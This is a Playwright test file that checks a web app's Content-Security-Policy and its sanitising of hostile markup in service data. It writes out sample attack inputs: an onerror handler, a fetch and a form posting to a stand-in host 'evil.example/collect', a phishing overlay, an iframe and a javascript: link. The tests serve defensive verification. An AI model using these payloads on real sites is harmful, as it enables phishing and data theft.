// The page's Content-Security-Policy and the sanitised markup of the home detail,
// as a hostile back-office string would meet them in the real built app.
import type { Page } from '@playwright/test'
import { expect, signIn, test } from './app'
import { installPhone, phoneLog, queueScans } from './phone-double'

/**
 * Reads the policy from the built page, then shows the browser enforcing it and the app cleaning
 * up markup that arrives in service data. The policy text is split at semicolons and then at
 * whitespace, so "img-src 'self' data:" becomes the key img-src with two sources. The later tests
 * inject content directly or through an altered service response, then compare what the page did
 * with the violations collected by the fixture. Those tests empty that collection as they read it.
 */
const directivesOf = (policy: string) =>
  Object.fromEntries(policy.split(';').map((directive) => directive.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]))

test('the built page carries its policy ahead of every script and style', async ({ page }) => {
  await page.goto('./#/company')
  // Lists each head child by its http-equiv value, or else its tag name, so a charset meta reads
  // as "meta" and the policy by its own name.
  const head = await page.evaluate(() =>
    [...document.head.children].map((element) => element.getAttribute('http-equiv') ?? element.tagName.toLowerCase()),
  )
  const policyAt = head.indexOf('Content-Security-Policy')
  // Checked first because a missing policy gives -1, and slice(0, -1) below would then inspect
  // nearly the whole head.
  expect(policyAt).toBeGreaterThan(-1)
  // A policy in a meta element does not cover what precedes it, so plain meta elements alone may
  // come earlier: meta, policy, script passes, while script, policy fails.
  expect(head.slice(0, policyAt).every((tag) => tag === 'meta')).toBe(true)

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // The style sources are set apart because they may hold hashes, which are checked by shape; the
  // remaining directives must match exactly, with none added.
  const { 'style-src': styleSrc, ...rest } = directivesOf(policy!)
  expect(rest).toEqual({
    'default-src': ["'self'"],
    'script-src': ["'self'", "'wasm-unsafe-eval'"],
    'connect-src': ["'self'"],
    'img-src': ["'self'", 'data:', 'blob:'],
    'media-src': ["'self'", 'blob:'],
    'worker-src': ["'self'"],
    'object-src': ["'none'"],
    'base-uri': ["'none'"],
    'form-action': ["'none'"],
  })
  expect(styleSrc![0]).toBe("'self'")
  // Passes with no hashes at all, but any other extra source, such as 'unsafe-inline', fails.
  expect(styleSrc!.slice(1).every((source) => /^'sha256-[A-Za-z0-9+/]+={0,2}'$/.test(source))).toBe(true)
})

test('script, handlers, style and outside requests put into the page are blocked', async ({ page, policyViolations }) => {
  await signIn(page)
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script')
    script.textContent = 'window.__ran = "script"'
    document.body.append(script)
    const block = document.createElement('div')
    // Scripts set through innerHTML do not run, but handlers do. The first image uses the
    // permitted data: scheme and fails to decode, so its onerror is attempted; the second is
    // refused by its address.
    block.innerHTML = '<img src="data:," onerror="window.__ran = \'handler\'"><img src="https://evil.example/pixel.png">'
    document.body.append(block)
    const style = document.createElement('style')
    style.textContent = 'body { display: none }'
    document.head.append(style)
    // A refused connection rejects the promise, which becomes false instead of ending the
    // evaluation.
    const fetched = await fetch('https://evil.example/collect').then(() => true, () => false)
    // Image errors and violation reports arrive asynchronously, so the page gets time before the
    // outcome is read.
    await new Promise((resolve) => setTimeout(resolve, 200))
    return { ran: (window as unknown as { __ran?: string }).__ran, fetched, display: getComputedStyle(document.body).display }
  })

  expect(outcome).toEqual({ ran: undefined, fetched: false, display: 'block' })
  // Takes the expected reports out of the shared array, leaving it empty.
  const blocked = policyViolations.splice(0).map(({ directive }) => directive)
  // One directive for each injection: script element, handler attribute, outside image, style
  // element and fetch. Sets ignore order and repeats.
  expect(new Set(blocked)).toEqual(new Set(['script-src-elem', 'script-src-attr', 'img-src', 'style-src-elem', 'connect-src']))
})

/**
 * Mixes elements that must disappear with text, a link and a table that must survive, so stripping
 * everything would fail too.
 */
const HOSTILE = {
  Display:
    '<p>Your <b>session</b> needs a check.</p>' +
    '<form action="https://evil.example/collect"><input type="password" name="pw"><button>Confirm</button></form>' +
    '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Session expired</div>' +
    '<img src="https://evil.example/pixel.png" alt="">' +
    '<iframe src="https://evil.example/login"></iframe>' +
    '<p>Read the <a href="https://example.com/rules" target="_self">yard rules</a> or <a href="javascript:window.__ran=1">this</a>.</p>',
  TermsAndCondition: '<table><tbody><tr><th>Lane</th><td>1</td></tr></tbody></table>',
}

/** Names no other test's entries carry: tests side by side share the user's log. */
const MARKED = ' (markup test)'

/** The service's real list of cost centres, each with hostile markup put in. */
async function costCentresWithHostileMarkup(page: Page) {
  // The pattern is anchored at the end, so an address with a query string is not intercepted.
  // Install it before the app requests the list.
  await page.route(/\/admin\/api\/v1\/apptracking\/costcenter$/, async (route) => {
    const response = await route.fetch()
    const centres = (await response.json()) as { Name?: string }[]
    // Later spreads win: the two markup fields and the name are replaced while other fields stay,
    // as do the response's status and headers.
    await route.fulfill({ response, json: centres.map((centre) => ({ ...centre, ...HOSTILE, Name: `${centre.Name}${MARKED}` })) })
  })
}

test('the home detail shows hostile markup as harmless rich text, and its links leave the app', async ({ page, policyViolations }) => {
  const outside: string[] = []
  page.on('request', (request) => {
    if (!request.url().startsWith('http://127.0.0.1')) outside.push(request.url())
  })
  // The double is an init script, so it must be installed before sign-in loads the page.
  await installPhone(page, { position: { latitude: -6.1, longitude: 106.9 } })
  page.on('dialog', (dialog) => dialog.accept())
  await costCentresWithHostileMarkup(page)
  await signIn(page)
  await page.getByRole('button', { name: 'Home', exact: true }).click()
  // Each scan takes its code from the queue when it starts, so the code has to be queued before
  // the click; an empty queue reports a failure.
  await queueScans(page, 'CC-GATE-01')
  await page.getByRole('button', { name: 'Scan barcode' }).click()
  // The list draws only the rows near the view: bring the new entry's row in.
  const row = page.locator('.log-row', { hasText: MARKED })
  // Scrolling is repeated with each check because the row may be added, and the page may grow,
  // after the first scroll.
  await expect(async () => {
    await page.evaluate(() => window.scrollTo(0, document.documentElement.scrollHeight))
    await expect(row).toBeVisible({ timeout: 500 })
  }).toPass()
  await row.click()

  const view = page.locator('.log-detail')
  await expect(view).toContainText('Your session needs a check.')
  await expect(view.locator('.rich th')).toHaveText('Lane')
  // Labelled buttons are exempt from the count. It does not retry, so it follows checks that wait
  // for the content.
  expect(await view.locator('form, input, button:not([aria-label]), iframe, img, [style]').count()).toBe(0)
  await expect(view).toContainText('Session expired')

  const href = await view.locator('.rich a').getAttribute('href')
  expect(href).toBe('https://example.com/rules')
  // Two links went in; the one with the javascript: address must no longer be an anchor, so one
  // remains.
  await expect(view.locator('.rich a')).toHaveCount(1)
  const link = view.getByRole('link', { name: 'yard rules' })
  await link.click()
  await link.focus()
  await page.keyboard.press('Enter')
  // Mouse and keyboard each have to produce one entry, with _system as target although the markup
  // asked for _self.
  await expect.poll(async () => (await phoneLog(page)).systemBrowser.map(({ url, target }) => [url, target])).toEqual([
    ['https://example.com/rules', '_system'],
    ['https://example.com/rules', '_system'],
  ])
  // The app's own page must stay on its route, showing that the link did not navigate it.
  await expect(page).toHaveURL(/#\/home$/)
  expect(outside).toEqual([])
  // Reading the markup meets the policy once: its style attribute is refused before it is dropped.
  expect(new Set(policyViolations.splice(0).map(({ directive }) => directive))).toEqual(new Set(['style-src-attr']))
})
